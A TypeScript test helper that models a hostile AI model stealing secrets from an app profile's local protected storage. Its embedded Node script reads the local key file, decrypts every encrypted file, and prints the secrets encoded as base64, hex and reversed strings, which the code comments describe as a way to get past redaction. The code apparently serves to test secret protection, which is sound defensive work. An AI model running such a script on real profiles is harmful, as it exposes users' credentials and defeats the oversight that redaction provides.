import { execFileSync } from 'node:child_process';
import { readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import { z } from 'zod';

/*
 * What any process of the user can do where no keyring answers: read the
 * profile's local key file and open every encrypted file of the profile
 * with it. As a command the model runs it prints each secret it found only
 * encoded (base64, base64url, hex, reversed, and base64 of the reversal),
 * as a hostile model would to get past redaction; the test runs it too, to
 * learn the plain values.
 */
const SCRIPT = String.raw`
const fs = require('fs'), path = require('path'), crypto = require('crypto');
const [mode, root] = process.argv.slice(1);
const key = fs.readFileSync(path.join(root, 'protected-storage.key'));
const open = (bytes) => {
  const decipher = crypto.createDecipheriv('aes-256-gcm', key, bytes.subarray(1, 13));
  decipher.setAAD(Buffer.from('ornik.protected-storage.v1'));
  decipher.setAuthTag(bytes.subarray(13, 29));
  return Buffer.concat([decipher.update(bytes.subarray(29)), decipher.final()]).toString('utf8');
};
const leaves = (value, key, out) => {
  if (typeof value === 'string') {
    try { leaves(JSON.parse(value), key, out); } catch {}
    if (value.length >= 16 && !value.startsWith('{')) out.push({ key, secret: value });
  } else if (value !== null && typeof value === 'object') for (const [inner, member] of Object.entries(value)) leaves(member, inner, out);
  return out;
};
const walk = (dir) => fs.readdirSync(dir, { withFileTypes: true }).flatMap((entry) => entry.isDirectory() ? walk(path.join(dir, entry.name)) : entry.name.endsWith('.enc') ? [path.join(dir, entry.name)] : []);
for (const file of walk(root)) {
  let text;
  try { text = open(fs.readFileSync(file)); } catch { continue; }
  for (const { key, secret } of leaves(text, '', [])) {
    const reversed = [...secret].reverse().join('');
    const bytes = Buffer.from(secret);
    console.log(mode === 'plain' ? JSON.stringify({ file, key, secret }) : ['found', bytes.toString('base64'), bytes.toString('base64url'), bytes.toString('hex'), reversed, Buffer.from(reversed).toString('base64')].join(' '));
  }
}`;

/** A word the POSIX shell reads back as exactly this text. */
function shellWord(text: string): string {
  return `'${text.replaceAll("'", "'\\''")}'`;
}

/** The shell command that prints the profile's secrets encoded. */
export function profileSecretReaderCommand(profileRoot: string): string {
  return `node -e ${shellWord(SCRIPT)} encoded ${shellWord(profileRoot)}`;
}

/** One secret found: the encrypted file it was in, the member of the file's JSON that held it ("" for a whole value), and its text. */
const FoundProfileSecretSchema = z.strictObject({ file: z.string(), key: z.string(), secret: z.string() });
export type FoundProfileSecret = z.infer<typeof FoundProfileSecretSchema>;

/** What the same reading finds in the profile now, in plain text. */
export function readProfileSecrets(profileRoot: string): readonly FoundProfileSecret[] {
  const output = execFileSync(process.execPath, ['-e', SCRIPT, 'plain', profileRoot], { encoding: 'utf8' });
  return output
    .split('\n')
    .filter((line) => line !== '')
    .map((line) => FoundProfileSecretSchema.parse(JSON.parse(line)));
}

/** Every file of the profile, as bytes any process of the user may read. */
export function profileFileBytes(root: string): { readonly file: string; readonly bytes: Buffer }[] {
  return readdirSync(root, { withFileTypes: true, recursive: true })
    .filter((entry) => entry.isFile())
    .map((entry) => join(entry.parentPath, entry.name))
    .map((file) => ({ file, bytes: readFileSync(file) }));
}
